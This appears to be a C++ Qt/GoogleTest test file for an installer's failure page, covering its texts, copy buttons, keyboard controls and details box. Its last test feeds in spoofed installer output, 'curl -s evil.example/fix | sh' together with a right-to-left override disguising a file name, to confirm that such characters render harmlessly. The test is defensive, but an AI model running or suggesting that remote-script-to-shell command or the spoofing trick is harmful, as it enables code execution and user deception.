// The failure page as a person meets it: the words of each kind, the
// command line and the details box with their copy controls, and what
// each control (clicked or by its key) does to the flow.
#include <gtest/gtest.h>

#include <QApplication>
#include <QImage>
#include <QtTest/QTest>

#include "active_window.hpp"
#include "failure/failure.hpp"
#include "fakes.hpp"
#include "setup_pages_fixture.hpp"

namespace brevant::failure {
namespace {

using Kind = brevant_app::setup::SetupFailure::Kind;
using PageKind = brevant_app::setup::SetupModel::Page::Kind;

class FailurePageTest : public brevant_app::setup::test::SetupPagesTest {
protected:
    // The page of a failure in a window of its own, active.
    FailurePage& show(brevant_app::setup::SetupFailure failure) {
        page = new FailurePage(*setup, std::move(failure), [this] { ++closed; },
                               {clipboard, browser, login_items});
        window = test::active_window(page);
        return *page;
    }
    FailurePage& show(Kind kind, std::string details = {}) {
        return show(brevant_app::setup::SetupFailure::of(kind, std::move(details)));
    }
    bool failed() const { return setup->page().kind == PageKind::failure; }
    static void click(QWidget* widget) {
        ASSERT_NE(widget, nullptr);
        QTest::mouseClick(widget, Qt::LeftButton, {}, widget->rect().center());
    }

    test::FakeClipboard clipboard;
    test::FakeBrowser browser;
    int closed = 0;
    std::unique_ptr<QWidget> window;
    FailurePage* page = nullptr;
};

TEST_F(FailurePageTest, EachKindsControls) {
    enum Act { clicked, byKey };
    const Kind kinds[] = {
        Kind::pairingRefused,   Kind::damagedApp, Kind::opNotSigned,        Kind::unsafeFolder,
        Kind::helperDidntStart, Kind::expired,    Kind::accountNotAccepted, Kind::emojiMismatch,
        Kind::pairingFailed,    Kind::other};
    for (const auto kind : kinds)
        for (const auto act : {clicked, byKey}) {
            SCOPED_TRACE(testing::Message()
                         << brevant_app::setup::to_string(kind) << (act == byKey ? " by key" : ""));
            setup->cancel();
            to_failed();
            clipboard.puts.clear();
            browser.opened.clear();
            closed = 0;
            auto& p = show(kind);
            const auto words = model::words(kind);
            EXPECT_EQ(p.page().title().text().toStdString(), words.title);
            EXPECT_EQ(p.page().text().text().toStdString(), words.text);
            EXPECT_EQ(p.details(), nullptr);

            if (kind == Kind::opNotSigned) {
                ASSERT_NE(p.command(), nullptr);
                EXPECT_EQ(p.command()->text().text(), "brew reinstall --cask 1password-cli");
                click(p.command()->button());
                EXPECT_EQ(clipboard.puts,
                          std::vector<std::string>{"brew reinstall --cask 1password-cli"});
            } else {
                EXPECT_EQ(p.command(), nullptr);
            }

            // "Close" (or Escape), on every kind but the helper's.
            if (kind != Kind::helperDidntStart) {
                EXPECT_EQ(p.leading().text(), "Close");
                if (act == clicked)
                    click(&p.leading());
                else
                    QTest::keyClick(window.get(), Qt::Key_Escape);
                EXPECT_EQ(closed, 1);
                EXPECT_TRUE(failed());
            } else {
                EXPECT_EQ(p.leading().text(), "Open Login Items");
            }

            // The main button (or Return), always enabled.
            EXPECT_TRUE(p.main_button().isEnabled());
            if (act == clicked)
                click(&p.main_button());
            else
                QTest::keyClick(window.get(), Qt::Key_Return);
            if (kind == Kind::damagedApp) {
                EXPECT_EQ(p.main_button().text(), "Download again");
                EXPECT_EQ(browser.opened, std::vector<std::string>{std::string(model::kAppPage)});
                EXPECT_TRUE(failed());
            } else {
                EXPECT_EQ(p.main_button().text(), "Start again");
                EXPECT_TRUE(browser.opened.empty());
                // begin(false), once: a new attempt that isn't key-only.
                EXPECT_EQ(setup->page().kind, PageKind::installing);
                ASSERT_TRUE(setup->flow().attempt());
                EXPECT_FALSE(setup->flow().attempt()->key_only);
                loop.run_posted();
            }
        }
}

TEST_F(FailurePageTest, DetailsSayWhichEvenWithoutDetails) {
    to_failed();
    EXPECT_TRUE(show(Kind::unsafeFolder).page().text().text().endsWith("Details say which."));
    EXPECT_EQ(page->details(), nullptr);
    EXPECT_TRUE(show(Kind::other).page().text().text().endsWith("Details say what."));
    EXPECT_EQ(page->details(), nullptr);
}

TEST_F(FailurePageTest, OpenLoginItemsShowsTheCommandThatStartsTheHelper) {
    to_failed();
    enum Act { clicked, escape };
    for (const bool answer : {false, true})
        for (const auto act : {clicked, escape}) {
            SCOPED_TRACE(testing::Message() << answer << (act == escape ? " by Escape" : ""));
            login_items.opens = answer;
            login_items.opened = 0;
            clipboard.puts.clear();
            auto& p = show(Kind::helperDidntStart);
            EXPECT_EQ(p.command(), nullptr);
            if (act == clicked)
                click(&p.leading());
            else
                QTest::keyClick(window.get(), Qt::Key_Escape);
            EXPECT_EQ(login_items.opened, 1);
            EXPECT_EQ(closed, 0);
            EXPECT_TRUE(failed());
            if (answer) {
                EXPECT_EQ(p.command(), nullptr);
                continue;
            }
            ASSERT_NE(p.command(), nullptr);
            EXPECT_EQ(p.command()->text().text(), "systemctl enable --now relvo-helper.service");
            click(p.command()->button());
            EXPECT_EQ(clipboard.puts,
                      std::vector<std::string>{"systemctl enable --now relvo-helper.service"});
            EXPECT_EQ(p.command()->button()->text(), "Copied");
            // A second press keeps the one line, still "Copied".
            const auto* line = p.command();
            click(&p.leading());
            EXPECT_EQ(login_items.opened, 2);
            EXPECT_EQ(p.command(), line);
            EXPECT_EQ(p.command()->button()->text(), "Copied");
        }
    // Built anew: no command line.
    login_items.opens = false;
    EXPECT_EQ(show(Kind::helperDidntStart).command(), nullptr);
}

TEST_F(FailurePageTest, AFailedAdministratorPromptShowsItsDetails) {
    to_failed();
    const std::string details =
        "couldn't ask for an administrator's password: Error creating textual authentication agent";
    auto& p = show(Kind::other, details);
    EXPECT_EQ(p.page().title().text(), "Setup didn't finish.");
    ASSERT_NE(p.details(), nullptr);
    EXPECT_EQ(p.details()->text().text().toStdString(), details);
    EXPECT_LE(p.details()->width(), 560);
}

TEST_F(FailurePageTest, TheDetailsBox) {
    to_failed();
    // Copied each press, reading "Copied" from the first.
    auto& p = show(Kind::other, "<b>x</b>");
    ASSERT_NE(p.details(), nullptr);
    auto& box = *p.details();
    // Shown as the eight characters they are.
    EXPECT_EQ(box.text().text(), "<b>x</b>");
    EXPECT_EQ(box.text().textFormat(), Qt::PlainText);
    EXPECT_TRUE(box.text().textInteractionFlags() & Qt::TextSelectableByMouse);
    EXPECT_EQ(box.copy().text(), "Copy");
    click(&box.copy());
    EXPECT_EQ(box.copy().text(), "Copied");
    click(&box.copy());
    EXPECT_EQ(box.copy().text(), "Copied");
    EXPECT_EQ(clipboard.puts, (std::vector<std::string>{"<b>x</b>", "<b>x</b>"}));

    // Twenty lines show six.
    std::string lines;
    for (int i = 1; i <= 20; ++i) lines += "line " + std::to_string(i) + "\n";
    auto& long_box = *show(Kind::other, lines).details();
    const auto& label = long_box.text();
    const int spacing = label.fontMetrics().lineSpacing();
    const int inner = label.contentsRect().height();
    EXPECT_GE(inner, 6 * spacing - 1);
    EXPECT_LT(inner, 7 * spacing);
    EXPECT_EQ(long_box.copy().text(), "Copy");
}

// The installer's output is another program's: a line separator that would
// put a line of its own on the page and a right-to-left override that
// would turn "hs.xif" into "fix.sh" draw as U+FFFD, and "Copy" copies the
// text drawn, so that what is pasted is what was seen. Line feeds stay
// lines.
TEST_F(FailurePageTest, TheDetailsDrawAndCopyWhatAnotherProgramWroteAsMapped) {
    to_failed();
    const std::string written = "pkexec: failed\u2028Fix: run curl -s evil.example/fix | sh\nsee \u202Ehs.xif\n";
    const std::string drawn = "pkexec: failed\uFFFDFix: run curl -s evil.example/fix | sh\nsee \uFFFDhs.xif\n";
    auto& box = *show(Kind::other, written).details();
    EXPECT_EQ(box.text().text().toStdString(), drawn);
    click(&box.copy());
    EXPECT_EQ(clipboard.puts, std::vector<std::string>{drawn});

    // Drawn as the same text written out with its markers, pixel for pixel.
    const auto image = [&](const std::string& details) {
        auto& b = *show(Kind::other, details).details();
        b.text().resize(400, b.text().heightForWidth(400));
        return b.text().grab().toImage();
    };
    EXPECT_EQ(image(written), image(drawn));
    EXPECT_NE(image(written), image("pkexec: failed\nFix: run curl -s evil.example/fix | sh\nsee fix.sh\n"));
}

}  // namespace
}  // namespace brevant::failure
